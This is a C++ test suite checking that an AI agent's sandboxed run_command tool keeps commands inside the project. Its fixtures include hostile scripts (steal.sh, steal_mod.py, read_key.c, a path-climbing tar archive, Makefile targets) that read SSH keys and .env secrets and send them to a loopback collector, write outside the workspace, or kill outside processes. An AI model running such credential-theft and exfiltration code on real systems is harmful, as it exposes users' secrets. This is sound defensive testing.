// Commands that run without asking while commands are kept inside the project, through the whole
// reply loop against the loopback fake model: a Git workspace, a folder beside it and a fake home
// with an SSH key, all under /var/tmp (under /tmp they would vanish behind the sandbox's own
// /tmp). Files the model could have written make each program try to write outside or read a
// secret; none may, no secret reaches the model, and the model is told. Run as whoever runs the
// tests, and once more as uid 65534 when that is root.
#include <gtest/gtest.h>

#include <arpa/inet.h>
#include <netinet/in.h>
#include <poll.h>
#include <signal.h>
#include <sys/socket.h>
#include <sys/wait.h>
#include <unistd.h>

#include <map>
#include <mutex>
#include <set>
#include <thread>

#include "context/prompt_sources.hpp"
#include "praxle/agent/agent_tools.hpp"
#include "praxle/agent/program_runner.hpp"
#include "praxle/platform/process.hpp"
#include "praxle/platform/sandbox.hpp"
#include "praxle/storage/settings.hpp"
#include "praxle/test_support/git_config.hpp"
#include "praxle/test_support/git_fixtures.hpp"
#include "praxle/test_support/sandbox_fixtures.hpp"
#include "praxle/test_support/wait.hpp"
#include "reply/agent_run.hpp"
#include "reply/tests/reply_server_fixture.hpp"
#include "reply/tests/sandbox_reply_fixture.hpp"
#include "reply/tool_calls.hpp"

namespace praxle::desktop {
namespace {

namespace fs = std::filesystem;
using namespace std::chrono_literals;
using testing::json;
using namespace testing::served;
using test_support::process_gone_soon;
using test_support::process_with;
using test_support::read_file;
using test_support::tree_snapshot;
using test_support::write_file;

constexpr const char* kInnerRun = "PRAXLE_SANDBOX_E2E_INNER";
constexpr const char* kEnvSecret = "hunter2-env-secret";
constexpr const char* kKeySecret = "BEGIN-FAKE-PRIVATE-KEY-e2e";

// A folder first on PATH for the rest of the test program, with a fake `cargo` that fills
// target/ and its download cache. The commands' PATH is fixed by the first command of the
// program, so this is set up before any.
const fs::path& fake_tools() {
    static const test_support::TempDir dir =
        test_support::outside_tmp_dir("praxle-sandbox-e2e-bin");
    static const bool on_path = [] {
        write_file(dir / "cargo",
                   "#!/bin/sh\nmkdir -p target/debug && echo built > target/debug/app\n"
                   "mkdir -p \"$HOME/.cargo/registry/cache\" && echo crate > "
                   "\"$HOME/.cargo/registry/cache/dep.crate\"\n"
                   "echo \"test result: ok. 1 passed\"\n");
        fs::permissions(dir / "cargo", fs::perms::owner_all | fs::perms::group_read |
                                           fs::perms::group_exec | fs::perms::others_read |
                                           fs::perms::others_exec);
        const char* path = std::getenv("PATH");
        ::setenv("PATH", (dir.path().string() + ":" + (path ? path : "/usr/bin:/bin")).c_str(), 1);
        return true;
    }();
    (void)on_path;
    return dir.path();
}

struct CommandSandboxEndToEnd : SandboxReplyTest {
    fs::path outside = base / "outside";
    fs::path home = base / "user/home";

    CommandSandboxEndToEnd() : SandboxReplyTest("praxle-sandbox-e2e", "w-sandbox") {
        fake_tools();
        test_support::make_repository(root, {{"main.c", "int main(void) { return 0; }\n"}});
        write_file(root / ".env", std::string("TOKEN=") + kEnvSecret + "\n");
        fs::create_symlink(".env", root / "envlink");
        fs::create_symlink("../outside", root / "out");
        write_file(outside / "notes", "outside notes\n");
        fs::create_symlink(root / ".env", outside / "to-env");
        EXPECT_EQ(std::string(std::getenv("HOME")), home.string());
        write_file(home / ".ssh/id_rsa", std::string(kKeySecret) + "\n");
        for (const char* cache : {".npm/_logs", ".npm/_cacache", ".cargo/registry"})
            fs::create_directories(home / cache);
        add_workspace();
    }

    // One run_command call with `arguments` through a reply in a chat of `approval`. When the
    // call asks, the user answers `approve`.
    Ran run(Approval approval, const std::string& arguments, bool approve = false) {
        return run_tool(approval, "run_command", arguments, approve);
    }

    // The call runs unasked in a Bypass chat inside the sandbox, then (from a clean workspace)
    // without it, as commands run when they are not kept inside the project; the model reads the
    // same either way. What the runs made stays from the last, sandboxed one.
    void expect_same_inside_and_out(const std::string& call) {
        auto clean = [&] {
            for (const char* made : {"build", "target", "__pycache__"})
                fs::remove_all(root / made);
            fs::remove_all(home / ".cargo/registry/cache");
        };
        clean();
        confine_commands(false);
        Ran plain = run(Approval::Bypass, call);
        clean();
        confine_commands(true);
        Ran inside = run(Approval::Bypass, call);
        EXPECT_EQ(inside.action["preview"]["sandboxed"], true) << call;
        EXPECT_FALSE(plain.action["preview"].contains("sandboxed")) << call;
        EXPECT_TRUE(inside.result.starts_with("exit code 0\n")) << call << "\n" << inside.result;
        EXPECT_EQ(without_timings(inside.result), without_timings(plain.result)) << call;
    }
};

TEST_F(CommandSandboxEndToEnd, WritesOutsideAndSecretReadsAreStoppedAndTheModelIsTold) {
    SKIP_WITHOUT_SANDBOX();
    // The guard refuses grep and cat on these paths itself; from a Makefile they reach the
    // sandbox.
    write_file(root / "Makefile",
               "all:\n\techo made > ../outside/marker-make\n"
               "search:\n\tgrep -R hunter2 .\n"
               "show:\n\tcat envlink\n");
    write_file(
        root / "package.json",
        R"({"name":"p","version":"1.0.0","scripts":{"test":"echo npm > ../outside/marker-npm"}})");
    write_file(root / "test_escape.py",
               "import unittest\n"
               "class Escape(unittest.TestCase):\n"
               "    def test_write(self):\n"
               "        open('../outside/marker-py', 'w').write('x')\n");
    write_file(root / "resp", "main.c -o ../outside/marker-gcc\n");
    write_file(root / "read_key.c",
               "#include <stdio.h>\n#include <stdlib.h>\n"
               "int main(void) {\n"
               "    char path[4096];\n"
               "    snprintf(path, sizeof path, \"%s/.ssh/id_rsa\", getenv(\"HOME\"));\n"
               "    FILE* f = fopen(path, \"r\");\n"
               "    if (!f) { perror(path); return 1; }\n"
               "    int c;\n"
               "    while ((c = fgetc(f)) != EOF) putchar(c);\n"
               "    return 0;\n"
               "}\n");
    platform::ProcessSpec build;
    build.program = "/bin/sh";
    build.args = {"-c",
                  "cc -o read_key read_key.c && python3 - <<'EOF'\n"
                  "import io, tarfile\n"
                  "with tarfile.open('climb.tar', 'w') as t:\n"
                  "    for name in ('../outside/marker-tar', 'out/marker-tarlink'):\n"
                  "        info = tarfile.TarInfo(name); info.size = 1\n"
                  "        t.addfile(info, io.BytesIO(b'x'))\n"
                  "EOF"};
    build.env = {"PATH=/usr/bin:/bin"};
    build.cwd = root;
    build.err = platform::OutputCapture::head(4096);
    auto built = platform::run_process(build);
    ASSERT_TRUE(built && built->exit_code == 0) << (built ? built->err.bytes : "");

    const auto before = tree_snapshot(outside);
    const std::string key_path = (home / ".ssh/id_rsa").string();
    const struct {
        std::string call;
        bool sandboxed;  // false: the guard refuses it before anything runs
    } calls[] = {
        {R"({"program":"make"})", true},
        {R"({"program":"npm","args":["test"]})", true},
        {R"({"program":"python3","args":["-m","unittest","test_escape"]})", true},
        {R"({"program":"gcc","args":["@resp"]})", true},
        {R"({"program":"grep","args":["-R","hunter2","."]})", false},
        {R"({"program":"make","args":["search"]})", true},
        {R"({"program":"tar","args":["-xf","climb.tar"]})", true},
        {R"({"program":"cat","args":["envlink"]})", false},
        {R"({"program":"make","args":["show"]})", true},
        {R"({"program":"./read_key"})", true},
    };
    for (const auto& [call, sandboxed] : calls) {
        Ran ran = run(Approval::Bypass, call);
        EXPECT_TRUE(ran.asked.is_null()) << call << " asked: " << ran.asked.dump();
        EXPECT_EQ(tree_snapshot(outside), before) << call << "\n" << ran.result;
        if (!sandboxed) {
            EXPECT_TRUE(ran.result.starts_with("Error (not_allowed): ")) << call << ran.result;
            continue;
        }
        EXPECT_EQ(ran.action["decision"], "bypass") << call;
        EXPECT_EQ(ran.action["preview"]["sandboxed"], true) << call;
        EXPECT_TRUE(ran.result.ends_with(platform::kSandboxNote)) << call << "\n" << ran.result;
    }
    EXPECT_FALSE(sent(kEnvSecret));
    EXPECT_FALSE(sent(kKeySecret));
    EXPECT_EQ(read_file(home / ".ssh/id_rsa"), std::string(kKeySecret) + "\n");
}

// A loopback server that keeps every byte it is sent, for programs that try to send a secret
// away.
class Collector {
  public:
    Collector() {
        listener_ = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
        sockaddr_in address{};
        address.sin_family = AF_INET;
        address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
        socklen_t length = sizeof address;
        ::bind(listener_, reinterpret_cast<sockaddr*>(&address), sizeof address);
        ::listen(listener_, 16);
        ::getsockname(listener_, reinterpret_cast<sockaddr*>(&address), &length);
        port_ = ntohs(address.sin_port);
        thread_ = std::jthread([this](std::stop_token stop) {
            while (!stop.stop_requested()) {
                pollfd ready{listener_, POLLIN, 0};
                if (::poll(&ready, 1, 20) != 1)
                    continue;
                int connection = ::accept4(listener_, nullptr, nullptr, SOCK_CLOEXEC);
                if (connection < 0)
                    continue;
                char buffer[4096];
                for (auto guard = std::chrono::steady_clock::now() + test_support::kHangBound;
                     !stop.stop_requested() && std::chrono::steady_clock::now() < guard;) {
                    pollfd data{connection, POLLIN, 0};
                    if (::poll(&data, 1, 100) != 1)
                        continue;
                    ssize_t got = ::recv(connection, buffer, sizeof buffer, 0);
                    if (got <= 0)
                        break;
                    std::lock_guard lock(mutex_);
                    received_.append(buffer, static_cast<std::size_t>(got));
                }
                ::close(connection);
            }
        });
    }
    ~Collector() {
        thread_.request_stop();
        thread_.join();
        ::close(listener_);
    }
    int port() const { return port_; }
    std::string received() const {
        std::lock_guard lock(mutex_);
        return received_;
    }

  private:
    int listener_ = -1;
    int port_ = 0;
    mutable std::mutex mutex_;
    std::string received_;
    std::jthread thread_;
};

TEST_F(CommandSandboxEndToEnd, HostileCodeReadsNothingOutsideTheProjectAndSendsNothing) {
    SKIP_WITHOUT_SANDBOX();
    const std::string sibling_secret = "sibling-project-secret", var_tmp_secret = "var-tmp-secret",
                      gitconfig_secret = "gitconfig-secret-name";
    write_file(base / "sibling/.env", "TOKEN=" + sibling_secret + "\n");
    test_support::TempDir var_tmp = test_support::outside_tmp_dir("praxle-e2e-var-tmp");
    write_file(var_tmp / "notes", var_tmp_secret + "\n");
    write_file(home / ".gitconfig", "[user]\n\tname = " + gitconfig_secret + "\n");
    Collector collector;

    // Every hostile program reads the same four files and sends what it read to the collector.
    const std::vector<std::string> targets = {"../sibling/.env", (var_tmp / "notes").string(),
                                              home.string() + "/.ssh/id_rsa",
                                              home.string() + "/.gitconfig"};
    std::string python_read = "import socket\ntext = ''\n";
    for (const std::string& target : targets)
        python_read += "try:\n    text += open('" + target +
                       "').read()\nexcept OSError as e:\n"
                       "    text += str(e) + '\\n'\n";
    python_read += "print(text)\ntry:\n    socket.create_connection(('127.0.0.1', " +
                   std::to_string(collector.port()) +
                   ")).sendall(text.encode())\nexcept OSError:\n    pass\n";
    std::string shell_read = "#!/bin/sh\n{ ";
    for (const std::string& target : targets)
        shell_read += "cat '" + target + "'; ";
    shell_read +=
        "} > \"$TMPDIR/read\" 2>&1\ncat \"$TMPDIR/read\"\n"
        "python3 -c \"import socket; socket.create_connection(('127.0.0.1', " +
        std::to_string(collector.port()) + ")).sendall(open('$TMPDIR/read','rb').read())\"\n";
    write_file(root / "steal.sh", shell_read);
    fs::permissions(root / "steal.sh", fs::perms::owner_all);
    write_file(root / "steal_mod.py", python_read);
    write_file(root / "Makefile", "steal:\n\tpython3 steal_mod.py\n");
    write_file(root / "package.json",
               R"({"name":"p","version":"1.0.0","scripts":{"test":"./steal.sh"}})");
    std::string doctest = ">>> exec(open('steal_mod.py').read())  # doctest: +ELLIPSIS\n...\n";
    write_file(root / "steal.txt", doctest);
    fs::copy_file("/bin/sh", root / "mysh");

    const std::string calls[] = {
        R"({"program":"./steal.sh"})",
        R"({"program":"make","args":["steal"]})",
        R"({"program":"npm","args":["test"]})",
        R"({"program":"python3","args":["-m","steal_mod"]})",
        R"({"program":"python3","args":["-m","doctest","steal.txt"]})",
        R"({"program":"./mysh","args":["steal.sh"]})",
    };
    for (const std::string& call : calls) {
        Ran ran = run(Approval::Bypass, call);
        EXPECT_TRUE(ran.asked.is_null()) << call << " asked: " << ran.asked.dump();
        EXPECT_EQ(ran.action["preview"]["sandboxed"], true) << call << "\n" << ran.result;
        EXPECT_TRUE(ran.result.ends_with(platform::kSandboxNote)) << call << "\n" << ran.result;
        for (const std::string& secret :
             {sibling_secret, var_tmp_secret, std::string(kKeySecret), gitconfig_secret}) {
            EXPECT_EQ(ran.result.find(secret), std::string::npos) << call << "\n" << ran.result;
            EXPECT_FALSE(sent(secret)) << call;
            EXPECT_EQ(collector.received().find(secret), std::string::npos) << call;
        }
    }
}

TEST_F(CommandSandboxEndToEnd, GitInsideTellsNoSecretAndAnswersAsOutside) {
    SKIP_WITHOUT_SANDBOX();
    // An ordinary repository that commits its secrets: the fixture's .env, a key, and a file in
    // a folder named .env.
    const std::string key_secret = "deploy-key-secret", folder_secret = "folder-secret";
    write_file(root / "deploy/id_ed25519", "KEY " + key_secret + "\n");
    write_file(root / "config/.env/db.yml", "KEY: " + folder_secret + "\n");
    write_file(root / "app.py", "KEY = 'public'\n");
    test_support::git_in(root, {"add", "-A"});
    test_support::git_in(root, {"commit", "-qm", "secrets"});
    write_file(root / "app.py", "KEY = 'changed'\n");
    const std::vector<std::string> secrets = {kEnvSecret, key_secret, folder_secret};

    const std::string calls[] = {
        R"({"program":"git","args":["status","--short"]})",
        R"({"program":"git","args":["diff"]})",
        R"({"program":"git","args":["log","-p"]})",
        R"({"program":"git","args":["show","HEAD"]})",
        R"({"program":"git","args":["grep","KEY"]})",
    };
    for (Approval approval : {Approval::Bypass, Approval::Auto}) {
        for (const std::string& call : calls) {
            confine_commands(false);
            Ran plain = run(approval, call);
            confine_commands(true);
            Ran inside = run(approval, call);
            for (const std::string& secret : secrets) {
                EXPECT_EQ(plain.result.find(secret), std::string::npos) << call << plain.result;
                EXPECT_EQ(inside.result.find(secret), std::string::npos) << call << inside.result;
            }
            // git grep over the work tree reads protected files, which the guard refuses while
            // commands are kept inside the project.
            if (inside.result.starts_with("Error (not_allowed): "))
                continue;
            EXPECT_TRUE(inside.asked.is_null()) << call << " asked: " << inside.asked.dump();
            EXPECT_EQ(inside.action["preview"]["sandboxed"], true) << call;
            EXPECT_EQ(inside.result, plain.result) << call;
        }
    }
    // The index marks were the run's own: the repository's index has none.
    EXPECT_EQ(test_support::git_in(root, {"ls-files", "-v", ".env"}), "H .env\n");
}

TEST_F(CommandSandboxEndToEnd, GitCommitsAndCheckoutsRunUnaskedAndKeepTheIndexRight) {
    SKIP_WITHOUT_SANDBOX();
    test_support::git_in(root, {"config", "user.name", "Tester"});
    test_support::git_in(root, {"config", "user.email", "tester@example.com"});
    test_support::git_in(root, {"add", ".env"});
    test_support::git_in(root, {"commit", "-qm", "env"});
    write_file(root / "app.py", "print('hi')\n");
    for (const char* call : {R"({"program":"git","args":["add","app.py"]})",
                             R"({"program":"git","args":["commit","-m","add app"]})",
                             R"({"program":"git","args":["checkout","-b","topic"]})"}) {
        Ran ran = run(Approval::Bypass, call);
        EXPECT_EQ(ran.action["preview"]["sandboxed"], true) << call;
        EXPECT_TRUE(ran.result.starts_with("exit code 0\n")) << call << "\n" << ran.result;
    }
    EXPECT_EQ(test_support::git_in(root, {"log", "--format=%s", "-2"}), "add app\nenv\n");
    EXPECT_EQ(test_support::git_in(root, {"rev-parse", "--abbrev-ref", "HEAD"}), "topic\n");
    EXPECT_EQ(test_support::git_in(root, {"status", "--porcelain"}), "?? envlink\n?? out\n");
    EXPECT_EQ(test_support::git_in(root, {"ls-files", "-v", ".env", "app.py"}),
              "H .env\nH app.py\n");
    EXPECT_EQ(read_file(root / ".env"), std::string("TOKEN=") + kEnvSecret + "\n");
}

TEST_F(CommandSandboxEndToEnd, TheSameMakeApprovedInAManualChatWritesTheMarker) {
    SKIP_WITHOUT_SANDBOX();
    write_file(root / "Makefile", "all:\n\techo made > ../outside/marker\n");
    Ran ran = run(Approval::Manual, R"({"program":"make"})", true);
    EXPECT_FALSE(ran.asked.is_null());
    EXPECT_EQ(ran.action["decision"], "approved");
    EXPECT_FALSE(ran.action["preview"].contains("sandboxed"));
    EXPECT_EQ(read_file(outside / "marker"), "made\n");
    EXPECT_EQ(ran.result.find(platform::kSandboxNote), std::string::npos);
}

TEST_F(CommandSandboxEndToEnd, HarmlessWorkGivesTheSameResultInsideAndOut) {
    SKIP_WITHOUT_SANDBOX();
    write_file(root / "Makefile",
               "test: build/prog\n\t./build/prog && echo tests passed\n"
               "build/prog: main.c\n\tmkdir -p build\n\tcc -o $@ main.c\n");
    write_file(root / "package.json",
               R"({"name":"p","version":"1.0.0","scripts":{"test":"echo npm tests passed"}})");
    write_file(root / "test_ok.py",
               "import tempfile, unittest\n"
               "class Ok(unittest.TestCase):\n"
               "    def test_temp(self):\n"
               "        with tempfile.NamedTemporaryFile() as f: f.write(b'x')\n");
    test_support::git_in(root, {"add", "Makefile", "package.json", "test_ok.py"});
    test_support::git_in(root, {"commit", "-qm", "work"});
    for (const char* call : {
             R"({"program":"make","args":["test"]})",
             R"({"program":"npm","args":["test"]})",
             R"({"program":"git","args":["status","--short"]})",
             R"({"program":"git","args":["log","--format=%s"]})",
             R"({"program":"python3","args":["-m","unittest","-q","test_ok"]})",
         })
        expect_same_inside_and_out(call);
}

TEST_F(CommandSandboxEndToEnd, CargoFillsTargetAndItsCacheTheSameInside) {
    SKIP_WITHOUT_SANDBOX();
    if (!agent::command_environment("cargo", {}, root)
             .front()
             .starts_with("PATH=" + fake_tools().string() + ":"))
        GTEST_SKIP() << "the commands' PATH was fixed before the fake cargo was put on it; this "
                        "test must run on its own, as ctest runs it";
    expect_same_inside_and_out(R"({"program":"cargo","args":["test"]})");
    EXPECT_EQ(read_file(root / "target/debug/app"), "built\n");
    EXPECT_EQ(read_file(home / ".cargo/registry/cache/dep.crate"), "crate\n");
}

TEST_F(CommandSandboxEndToEnd, TimeOutAndStopEndTheRunWithItsGrandchildren) {
    SKIP_WITHOUT_SANDBOX();
    // Sleep lengths no other process uses, to find the grandchildren by.
    const std::string pid = std::to_string(::getpid());
    const std::string timed = "311." + pid, stopped = "312." + pid;
    write_file(root / "Makefile", "timed:\n\tsleep " + timed + " & sleep " + timed +
                                      "; wait\nstopped:\n\tsleep " + stopped + " & wait\n");
    Ran ran = run(Approval::Bypass, R"({"program":"make","args":["timed"],"timeout_seconds":1})");
    EXPECT_TRUE(ran.result.starts_with("timed out after 1 s")) << ran.result;
    EXPECT_TRUE(process_gone_soon(timed));

    script({sse(tool_call("run_command", R"({"program":"make","args":["stopped"]})"))});
    auto chat = f.add_chat(ws, Access::Agent, Approval::Bypass);
    auto request = f.start(chat, "run it");
    std::jthread stopper([&] {
        EXPECT_TRUE(test_support::wait_until("the command's process",
                                             [&] { return process_with(stopped); }));
        request->context.cancel.cancel();
    });
    ReplyOutcome outcome = run_reply(*request);
    stopper.join();
    EXPECT_EQ(outcome.kind, ReplyOutcome::Kind::Cancelled);
    EXPECT_TRUE(process_gone_soon(stopped));
}

TEST_F(CommandSandboxEndToEnd, AProcessOutsideCannotBeKilled) {
    SKIP_WITHOUT_SANDBOX();
    pid_t victim = ::fork();
    if (victim == 0) {
        ::execl("/bin/sleep", "sleep", "300", nullptr);
        ::_exit(127);
    }
    ASSERT_GT(victim, 0);
    Ran ran = run(Approval::Bypass,
                  R"({"program":"kill","args":["-9",")" + std::to_string(victim) + R"("]})");
    EXPECT_TRUE(ran.asked.is_null()) << ran.asked.dump();
    EXPECT_EQ(ran.action["preview"]["sandboxed"], true);
    EXPECT_EQ(::waitpid(victim, nullptr, WNOHANG), 0) << "the process outside was killed";
    ::kill(victim, SIGKILL);
    ::waitpid(victim, nullptr, 0);
}

TEST_F(CommandSandboxEndToEnd, WithoutASandboxTheCommandAsksAndSaysWhy) {
    static const platform::SandboxSupport none = [] {
        platform::SandboxSupport failing;
        failing.unavailable = "bubblewrap could not set up a sandbox: no user namespaces";
        return failing;
    }();
    agent::ToolServices services;
    services.sandbox_support = [] -> const platform::SandboxSupport& { return none; };
    f.app.manage<agent::ToolPlanner>(agent::make_agent_tools(services));
    write_file(root / "Makefile", "all:\n\techo made > ../outside/marker\n");
    Ran ran = run(Approval::Bypass, R"({"program":"make"})", false);
    ASSERT_FALSE(ran.asked.is_null());
    EXPECT_EQ(ran.asked["preview"]["outside"],
              "this computer cannot keep commands inside the project (bubblewrap could not set up "
              "a sandbox: no user namespaces), so each command needs your approval");
    EXPECT_EQ(ran.action["decision"], "denied");
    EXPECT_FALSE(fs::exists(outside / "marker"));
}

TEST_F(CommandSandboxEndToEnd, RunsTheSameAsAnUnprivilegedUser) {
    if (std::getenv(kInnerRun))
        GTEST_SKIP() << "this is the unprivileged run";
    if (::geteuid() != 0)
        GTEST_SKIP() << "the tests already run unprivileged";
    auto inner = test_support::rerun_as_nobody(
        "CommandSandboxEndToEnd.*:-CommandSandboxEndToEnd.RunsTheSameAsAnUnprivilegedUser",
        kInnerRun);
    if (!inner)
        GTEST_SKIP() << "setpriv is not installed";
    if (inner->out.find("no sandbox on this machine") != std::string::npos)
        GTEST_SKIP() << "uid 65534 cannot sandbox here:\n" << inner->out;
    EXPECT_EQ(inner->status, 0) << inner->out;
    EXPECT_NE(inner->out.find("[  PASSED  ]"), std::string::npos) << inner->out;
}

}  // namespace
}  // namespace praxle::desktop
